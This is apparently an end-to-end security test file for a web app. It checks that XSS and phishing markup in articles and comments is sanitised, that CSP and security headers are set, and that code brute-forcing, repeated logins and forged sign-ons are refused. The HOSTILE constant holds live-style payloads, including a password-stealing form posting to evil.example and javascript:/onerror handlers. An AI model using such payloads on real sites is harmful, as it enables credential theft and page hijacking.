import { readFileSync } from 'node:fs'
import { join, resolve } from 'node:path'
import { describe, expect, test } from 'vitest'
import type { Page } from 'playwright-core'
import { E2E_DIST, apiRequests, takeCspViolations, useStack, type AppPage } from './harness'
import { recordToasts, toastsSeen as toasts } from './toasts'

// The attacks on the app and its local server, tried from the browser: hostile markup in an article,
// a comment and a reply; the pages' policy and headers; and the account attacks, each refused.

const stack = useStack()

const EVIL = 'evil.example'
const PLAYER = 'player.example'

/** Markup that once survived the sanitiser, in pieces that fit a comment. */
const HOSTILE = {
  form: `<form action="https://${EVIL}/steal" method="post"><input type="password" name="p" autofocus placeholder="请重新输入密码"><button type="submit" id="evil-submit">确认</button></form>`,
  style: `<style>body{display:none}</style><p style="position:fixed;inset:0;z-index:9999;background:url(https://${EVIL}/p.gif)">账号异常</p>`,
  links: `<a href="https://${EVIL}/x" id="web-link">看看</a><a href="javascript:alert(1)" id="js-link">点我</a><img src="https://${EVIL}/p.gif" onerror="alert(1)">`,
  heads: `<link rel="stylesheet" href="https://${EVIL}/x.css"><meta http-equiv="refresh" content="0;url=https://${EVIL}/"><base href="https://${EVIL}/">`,
  fields: `<object data="https://${EVIL}/o"></object><textarea>t</textarea><select><option>1</option></select><input autofocus onfocus="alert(1)">`,
}

const FORBIDDEN = [
  'form', 'input', 'button', 'textarea', 'select', 'option', 'style', 'link', 'meta', 'base', 'object', 'embed',
  '[style]', '[autofocus]', '[onerror]', '[onfocus]', `[src*="${EVIL}"]`, '[href^="javascript"]',
].join(', ')

const MARKUP = '.section-text, .comment-text, .lou-text'

async function token(name: 'phoneUser' | 'emailUser'): Promise<{ id: string; token: string }> {
  return stack.seeded(name)
}

async function post(path: string, body: unknown, account: { token: string }): Promise<any> {
  const res = await fetch(`${stack.url}${path}${path.includes('?') ? '&' : '?'}_token=${account.token}&_client=8`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify(body),
  })
  return res.json()
}

/**
 * An article whose body holds every hostile piece, a comment of each piece, and a reply of each piece
 * to the comment of the next one: the five replies are the newest, so the screen shows each piece as a
 * reply's text and again as the floor it quotes.
 */
async function hostileArticle(): Promise<string> {
  const author = await token('phoneUser')
  const reader = await token('emailUser')
  const sections = [...Object.values(HOSTILE).map((p) => ({ p })), { embed: `<iframe src="https://${PLAYER}/v/1" onload="alert(1)" style="position:fixed;inset:0" srcdoc="<b>x</b>"></iframe>` }]
  const published = await post('/v4/articles', { title: '一篇不怀好意的文章', web: { content: { sections } } }, author)
  const id = published.data.id as string
  const comment = async (content: string, replyTo: string | null = null) =>
    (await post(`/v3/articles/${id}/commentsForJsonp`, { type: 1, content, replyTo }, reader)).data.id as string
  const pieces = Object.values(HOSTILE)
  const comments: string[] = []
  for (const piece of pieces) comments.push(await comment(piece))
  for (let i = 0; i < pieces.length; i++) await comment(pieces[i], comments[(i + 1) % pieces.length])
  return id
}

async function openHostile(): Promise<{ app: AppPage; outside: string[] }> {
  const id = await hostileArticle()
  const reader = await token('emailUser')
  const app = await stack.newPage({ storage: { userId: reader.id, accessToken: reader.token } })
  const outside: string[] = []
  app.context.on('request', (r) => {
    if (new URL(r.url()).hostname === EVIL) outside.push(r.url())
  })
  await app.open('#/discoverDetail/' + id)
  const screen = app.page.locator(`.detail-screen[data-article="${id}"]`)
  await screen.locator('.detail-title').waitFor({ timeout: 15_000 })
  // the sanitised markup, not the text shown until the sanitiser has arrived
  await expect.poll(() => screen.locator('.section-text p').count(), { timeout: 15_000 }).toBeGreaterThan(0)
  await expect.poll(() => screen.locator('.comment-text').count()).toBe(5)
  await expect.poll(() => screen.locator('.lou-text').count()).toBe(5)
  return { app, outside }
}

describe('hostile markup in an article, its comments and their floors', () => {
  test('shows none of the forbidden elements and attributes, and nothing of it takes focus or covers the page', async () => {
    const { app, outside } = await openHostile()
    const { page } = app
    expect(await page.locator(MARKUP).count()).toBe(5 + 5 + 5)
    expect(await page.locator(`:is(${MARKUP}) :is(${FORBIDDEN})`).count()).toBe(0)
    // their texts stay, as text
    await expect.poll(() => page.locator('.section-text', { hasText: '账号异常' }).count()).toBe(1)
    expect(await page.locator('.lou-text', { hasText: '账号异常' }).count()).toBe(1)
    expect(await page.locator('.comment-text', { hasText: '确认' }).count()).toBe(1)
    expect(await page.locator('.lou-text', { hasText: '确认' }).count()).toBe(1)
    const state = await page.evaluate((markup) => ({
      focusInMarkup: !!document.activeElement?.closest(markup),
      bodyShown: getComputedStyle(document.body).display !== 'none',
      fixed: [...document.querySelectorAll(markup)].some((box) => [...box.querySelectorAll('*')].some((el) => getComputedStyle(el).position === 'fixed')),
      base: document.baseURI.startsWith(location.origin),
    }), MARKUP)
    expect(state).toEqual({ focusInMarkup: false, bodyShown: true, fixed: false, base: true })
    // the video section: one sandboxed https frame with its address only
    const frames = await page.locator('.section-player iframe').evaluateAll((list) =>
      list.map((f) => ({ src: f.getAttribute('src'), sandboxed: f.hasAttribute('sandbox'), others: f.getAttributeNames().filter((n) => ['onload', 'style', 'srcdoc'].includes(n)) })),
    )
    expect(frames).toEqual([{ src: `https://${PLAYER}/v/1`, sandboxed: true, others: [] }])
    expect(outside).toEqual([])
  })

  test('a tap on what was a form, its button or a field navigates nowhere and sends nothing', async () => {
    const { app, outside } = await openHostile()
    const { page } = app
    const url = page.url()
    const before = (await stack.requests()).length
    await page.locator('.section-text', { hasText: '确认' }).first().click()
    await page.locator('.section-text', { hasText: '确认' }).first().press('Enter')
    await page.waitForTimeout(500)
    expect(page.url()).toBe(url)
    const sent = apiRequests((await stack.requests()).slice(before))
    expect(sent.filter((r) => r.method === 'POST')).toEqual([])
    expect(outside).toEqual([])
  })

  test('a web link in a comment’s floor opens by the link rule in a window of its own; a script link opens nothing', async () => {
    const { app } = await openHostile()
    const { page } = app
    const url = page.url()
    const floorLinks = page.locator('.lou-text a')
    expect(await floorLinks.evaluateAll((links) => links.map((a) => a.getAttribute('href')))).toEqual([`https://${EVIL}/x`, null])
    // the outside address never answers here; the window it opens is what counts
    await app.context.route(`https://${EVIL}/**`, (r) => r.fulfill({ status: 200, contentType: 'text/html', body: '<title>outside</title>' }))
    const opened = app.context.waitForEvent('page')
    await floorLinks.first().click()
    const outside = await opened
    await outside.waitForLoadState()
    expect(outside.url()).toBe(`https://${EVIL}/x`)
    // no handle back on the app's page
    expect(await outside.evaluate(() => window.opener)).toBeNull()
    // the app's page stays, and the tap on the link opened no reply dialog
    expect(page.url()).toBe(url)
    expect(await page.locator('[data-dialog="commentDialog"]').count()).toBe(0)
    const pages = app.context.pages().length
    await floorLinks.nth(1).click()
    await page.waitForTimeout(300)
    expect([app.context.pages().length, page.url()]).toEqual([pages, url])
  })
})

describe('the pages’ policy and headers', () => {
  test.each(['/', '/indexTrue.html', '/index.html', '/active.html', '/html/sys_browser.html'])('%s comes with the policy, framed by nobody, no sniffing, no full referrer', async (path) => {
    const res = await fetch(stack.url + path)
    const policy = res.headers.get('content-security-policy') ?? ''
    for (const part of ["default-src 'self'", "object-src 'none'", "base-uri 'self'", "form-action 'self'", 'frame-src https:', "frame-ancestors 'none'"]) {
      expect(policy).toContain(part)
    }
    expect(policy).not.toContain('unsafe-')
    expect(res.headers.get('x-content-type-options')).toBe('nosniff')
    expect(res.headers.get('referrer-policy')).toBe('strict-origin-when-cross-origin')
  })

  test('the shell refuses a script that got into the page some other way, and says so', async () => {
    const app = await stack.newPage()
    await app.open('#/discover')
    await app.page.locator('[data-screen="discover"]').waitFor()
    await app.page.evaluate(() => {
      const s = document.createElement('script')
      s.textContent = 'window.__ran = true'
      document.body.appendChild(s)
    })
    await expect.poll(() => takeCspViolations().map((v) => v.directive)).toContain('script-src-elem')
    expect(await app.page.evaluate(() => (window as any).__ran)).toBeUndefined()
  })

  test('cropperjs and konva work under the policy: their styles and drawings trip nothing', async () => {
    const app = await stack.newPage()
    const shell = readFileSync(join(E2E_DIST, 'indexTrue.html'), 'utf8')
    const policyMeta = /<meta http-equiv="Content-Security-Policy"[^>]*>/.exec(shell)![0]
    const modules = resolve(import.meta.dirname, '..', 'node_modules')
    const files: Record<string, [string, string]> = {
      'page.html': ['text/html', `<!doctype html><html><head><meta charset="utf-8">${policyMeta}</head><body><div id="crop"><img id="pic" src="/img/avatar/probe.png" alt=""></div><div id="stage"></div><script src="cropper.js"></script><script src="konva.js"></script><script src="probe.js"></script></body></html>`],
      'cropper.js': ['application/javascript', readFileSync(join(modules, 'cropperjs/dist/cropper.js'), 'utf8')],
      'konva.js': ['application/javascript', readFileSync(join(modules, 'konva/konva.js'), 'utf8')],
      'probe.js': ['application/javascript', PROBE],
    }
    await app.context.route(`${stack.url}/__policy-probe/*`, (r) => {
      const [type, body] = files[new URL(r.request().url()).pathname.split('/').pop()!]
      return r.fulfill({ status: 200, contentType: type, body })
    })
    await app.page.goto(stack.url + '/__policy-probe/page.html')
    await app.page.waitForFunction(() => (window as any).__probe?.done === true, undefined, { timeout: 15_000 })
    const probe = await app.page.evaluate(() => (window as any).__probe)
    expect(probe).toMatchObject({ cropperStyled: true, croppedCanvas: true, konvaExport: expect.stringMatching(/^data:image\/jpeg;base64,/) })
  })
})

/** Runs in the probe page: a crop selection drawn by cropperjs, a canvas and its export by konva. */
const PROBE = `(async function () {
  var out = window.__probe = { done: false };
  try {
    var cropper = new Cropper.default(document.getElementById('pic'), { container: document.getElementById('crop') });
    var canvas = cropper.getCropperCanvas();
    var selection = cropper.getCropperSelection();
    await new Promise(function (r) { setTimeout(r, 300); });
    out.cropperStyled = !!canvas && canvas.shadowRoot.adoptedStyleSheets.length + canvas.shadowRoot.querySelectorAll('style').length > 0;
    var drawn = await selection.$toCanvas({ width: 20, height: 20 });
    out.croppedCanvas = drawn instanceof HTMLCanvasElement;
    var stage = new Konva.Stage({ container: 'stage', width: 60, height: 40 });
    var layer = new Konva.Layer();
    stage.add(layer);
    layer.add(new Konva.Rect({ x: 0, y: 0, width: 60, height: 40, fill: '#0099e5' }));
    layer.add(new Konva.Text({ x: 4, y: 4, text: '贴纸', fontSize: 14, fill: '#fff', draggable: true }));
    var img = new Image();
    img.src = drawn.toDataURL();
    await new Promise(function (r) { img.onload = r; });
    layer.add(new Konva.Image({ image: img, x: 30, y: 10 }));
    layer.draw();
    out.konvaExport = stage.toDataURL({ mimeType: 'image/jpeg', quality: 0.8 });
  } catch (e) {
    out.error = String(e && e.stack || e);
  }
  out.done = true;
})();
`

describe('the account attacks, from the app', () => {
  const dialogOf = (page: Page) => page.locator('[data-modal="loginMdl"]')

  async function tourist(): Promise<AppPage> {
    const app = await stack.newPage()
    await recordToasts(app)
    await app.open('#/discover')
    await app.page.locator('[data-screen="discover"]').waitFor()
    await expect.poll(async () => JSON.parse((await app.storage()).userInfo ?? 'null')?.type, { timeout: 10_000 }).toBe(1)
    await app.page.locator('[data-tab="write"]').click()
    await dialogOf(app.page).waitFor({ state: 'visible' })
    return app
  }

  const lastCode = async (mobile: string) => (await stack.get<Array<{ mobile: string; code: string }>>('/__test/sms')).filter((s) => s.mobile === mobile).at(-1)!.code
  const wrong = (code: string, n: number) => String((Number(code) + 1 + n) % 1_000_000).padStart(6, '0')

  test('a stranger’s recovery gets no code from any reply, and a guessed code keeps the dialog on its panel', async () => {
    const app = await tourist()
    const { page } = app
    const replies: string[] = []
    page.on('response', async (r) => {
      if (new URL(r.url()).pathname.startsWith('/v4/users/')) replies.push(await r.text().catch(() => ''))
    })
    await dialogOf(page).getByText('忘记密码？').click()
    await dialogOf(page).getByPlaceholder('手机号').fill('13800138000')
    await dialogOf(page).getByText('获取验证码').click()
    await expect.poll(() => toasts(page)).toContain('验证码已发送到手机，请查收！')
    const code = await lastCode('13800138000')
    await dialogOf(page).getByPlaceholder('验证码').fill(wrong(code, 0))
    await dialogOf(page).getByRole('button', { name: '提交' }).click()
    await expect.poll(() => toasts(page)).toContain('验证码错误')
    expect(await dialogOf(page).locator('.lm-title').textContent()).toBe('找回密码')
    expect(replies.length).toBeGreaterThanOrEqual(2)
    for (const text of replies) expect(text).not.toContain(code)
  })

  test('after five wrong codes the right one is refused too: the code is spent', async () => {
    const app = await tourist()
    const { page } = app
    const mobile = '13700000081'
    await dialogOf(page).getByRole('button', { name: '点此注册' }).click()
    await dialogOf(page).getByPlaceholder('手机号').fill(mobile)
    await dialogOf(page).getByText('获取验证码').click()
    await expect.poll(() => toasts(page)).toContain('验证码已发送到手机，请查收！')
    const code = await lastCode(mobile)
    const field = dialogOf(page).getByPlaceholder('验证码')
    const submit = dialogOf(page).getByRole('button', { name: '提交' })
    for (let i = 0; i < 5; i++) {
      await field.fill(wrong(code, i))
      await submit.click()
      await expect.poll(async () => (await toasts(page)).filter((t) => t === '验证码错误').length).toBe(i + 1)
    }
    await field.fill(code)
    await submit.click()
    await expect.poll(() => toasts(page)).toContain('验证码错误次数过多，请重新获取')
    expect(await dialogOf(page).locator('.lm-title').textContent()).toBe('注册')
  })

  test('after ten failed sign-ins the eleventh is refused with its message, even with the right password', async () => {
    const app = await tourist()
    const { page } = app
    const before = await app.storage()
    for (let i = 0; i < 10; i++) await fetch(`${stack.url}/v3/users/0/loginForCampus?name=13800138000&pwd=wrong${i}&callback=cb`)
    await dialogOf(page).getByPlaceholder('账户名/手机号/邮箱').fill('13800138000')
    await dialogOf(page).getByPlaceholder('密码', { exact: true }).fill('abc12345')
    await dialogOf(page).getByRole('button', { name: '登 录' }).click()
    await expect.poll(() => toasts(page)).toContain('登录失败次数过多，请15分钟后再试')
    expect(await app.storage()).toEqual(before)
  })

  test('a sign-on naming someone’s platform id without the platform’s token signs nothing in', async () => {
    const app = await tourist()
    const before = await app.storage()
    const answer = await app.page.evaluate(async () => {
      const res = await fetch('/v3/users/2/loginForCampus?_client=8&name=oWxUnion0000000000000001&nickName=x&cat=2')
      return { status: res.status, text: await res.text() }
    })
    expect(answer.status).toBe(400)
    expect(answer.text).toContain('error.openapi.sso.token.invalid')
    expect(await app.storage()).toEqual(before)
  })

  test('a number bound with a wrong code is not bound: "验证码错误", and the record keeps no verified number', async () => {
    const member = await stack.seeded('emailUser')
    const app = await stack.newPage({ storage: { userId: member.id, accessToken: member.token } })
    await recordToasts(app)
    await app.open('#/discover')
    await app.page.locator('[data-screen="discover"]').waitFor()
    await app.page.waitForFunction(() => !!(window as any).__morvaneAccounts)
    await app.page.evaluate(() => void (window as any).__morvaneAccounts.userBindIpone())
    const dialog = dialogOf(app.page)
    await dialog.waitFor({ state: 'visible' })
    await dialog.getByPlaceholder('手机号').fill('13700000082')
    await dialog.getByText('获取验证码').click()
    await expect.poll(() => toasts(app.page)).toContain('验证码已发送到手机，请查收！')
    await dialog.getByPlaceholder('验证码').fill(wrong(await lastCode('13700000082'), 0))
    await dialog.getByRole('button', { name: '提交' }).click()
    await expect.poll(() => toasts(app.page)).toContain('验证码错误')
    expect(await dialog.locator('.lm-title').textContent()).toBe('绑定手机号')
    const record = await stack.get<{ data: { phone: string; phoneValid: boolean } }>(`/v3/users/me?_token=${member.token}&_client=8`)
    expect(record.data.phoneValid).toBe(false)
  })
})
